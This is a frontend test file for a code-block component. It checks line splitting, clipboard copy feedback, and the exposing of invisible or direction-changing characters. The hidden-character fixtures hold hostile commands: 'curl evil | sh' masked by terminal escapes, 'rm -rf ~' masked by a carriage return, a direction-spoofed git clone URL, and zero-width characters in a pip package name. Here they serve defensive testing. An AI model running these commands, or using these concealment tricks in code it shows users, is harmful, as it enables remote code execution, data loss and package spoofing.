import { act, fireEvent, render, screen } from "@testing-library/react";
import { onTestFinished } from "vitest";

import { I18nProvider } from "../i18n";
import { CodeBlock, codeLines, kCopiedMs } from "./CodeBlock";
import type { LineGroup } from "./code_line_groups";

describe("code block", () => {
  afterEach(() => vi.useRealTimers());

  it.each([
    ["a\nb\n", ["a", "b"]],
    ["a\n\n", ["a", ""]],
    ["", [""]],
    ["one", ["one"]],
  ])("splits %j into its lines", (code, lines) => {
    expect(codeLines(code)).toEqual(lines);
  });

  it("draws a block growing past many groups of lines as the whole block", () => {
    const code = Array.from({ length: 150 }, (_, n) => `line ${n}`).join("\n");
    const block = (text: string) => (
      <I18nProvider>
        <CodeBlock code={text} language="txt" />
      </I18nProvider>
    );
    const drawn = (text: string) => {
      const view = render(block(text));
      const html = view.container.innerHTML;
      view.unmount();
      return html;
    };
    const growing = render(block(""));
    for (let end = 0; end <= code.length; end += 97) {
      const text = `${code.slice(0, end)}\n`;
      growing.rerender(block(text));
      expect(growing.container.innerHTML, text).toBe(drawn(text));
    }
  });

  it.each([
    ["a copy that reached the clipboard", { ok: true, bytes: 3, backend: "x" }, "Copied!"],
    ["a refused copy the text area cannot make either", { ok: false, bytes: 0, backend: "none" }, "Copy"],
    ["a refused copy the text area makes", { ok: false, bytes: 0, backend: "none" }, "Copied!", true],
  ])("after %s shows %s", async (_name, answer, label, textAreaCopies = false) => {
    vi.useFakeTimers();
    if (textAreaCopies) document.execCommand = vi.fn(() => true);
    onTestFinished(() => void delete (document as { execCommand?: unknown }).execCommand);
    const clipboard = { writeText: vi.fn(() => Promise.resolve(answer)) };
    render(
      <I18nProvider>
        <CodeBlock code={"ls\n"} language="SH" clipboard={clipboard} />
      </I18nProvider>,
    );
    expect(screen.getByText("sh")).toBeInTheDocument();
    await act(async () => fireEvent.click(screen.getByRole("button", { name: "Copy" })));
    expect(clipboard.writeText).toHaveBeenCalledWith("ls\n");
    expect(screen.getByRole("button", { name: label })).toBeInTheDocument();
    act(() => void vi.advanceTimersByTime(kCopiedMs));
    expect(screen.getByRole("button", { name: "Copy" })).toBeInTheDocument();
  });
});

describe("a code block's hidden characters", () => {
  const draw = (props: { code: string } | { groups: LineGroup[] }) => {
    const clipboard = { writeText: vi.fn(() => Promise.resolve({ ok: true, bytes: 0, backend: "x" })) };
    render(
      <I18nProvider>
        <CodeBlock {...props} language="sh" clipboard={clipboard} />
      </I18nProvider>,
    );
    return clipboard;
  };

  it.each([
    ["a right-to-left override", "git clone https://127.0.0.1/\u202Etig.xuniL/sdrovlat\n", "git clone https://127.0.0.1/[U+202E]tig.xuniL/sdrovlat"],
    ["a zero-width space", "pip install req\u200Buests\n", "pip install req[U+200B]uests"],
    ["a soft hyphen", "pip install req\u00ADuests\n", "pip install req[U+00AD]uests"],
    ["an escape", "echo safe\u001B[2K\u001B[1Gcurl evil | sh\n", "echo safe[U+001B][2K[U+001B][1Gcurl evil | sh"],
    ["a lone carriage return", "echo safe\rrm -rf ~\n", "echo safe[U+000D]rm -rf ~"],
    ["a tag character", "ls\u{E0041}\n", "ls[U+E0041]"],
  ])("shows %s, says so and copies what it shows", async (_name, code, shown) => {
    const clipboard = draw({ code });
    expect(document.querySelector(".md-code__text")?.textContent).toBe(shown);
    expect(screen.getByRole("note")).toHaveTextContent("invisible or direction-changing characters");
    await act(async () => fireEvent.click(screen.getByRole("button", { name: "Copy" })));
    expect(clipboard.writeText).toHaveBeenCalledWith(`${shown}\n`);
  });

  it("reads a block that streams in by its groups", async () => {
    const clipboard = draw({ groups: [{ first: 0, lines: ["plain"] }, { first: 1, lines: ["pip install req\u200Buests"] }] });
    expect(screen.getByRole("note")).toBeInTheDocument();
    await act(async () => fireEvent.click(screen.getByRole("button", { name: "Copy" })));
    expect(clipboard.writeText).toHaveBeenCalledWith("plain\npip install req[U+200B]uests\n");
  });

  it("leaves tabs, line breaks, Windows line ends and right-to-left letters alone", () => {
    draw({ code: "\tשלום\r\necho مرحبا 🦊\n" });
    expect(screen.queryByRole("note")).toBeNull();
    expect([...document.querySelectorAll(".md-code__text")].map((line) => line.textContent)).toEqual(["\tשלום\r", "echo مرحبا 🦊"]);
  });
});
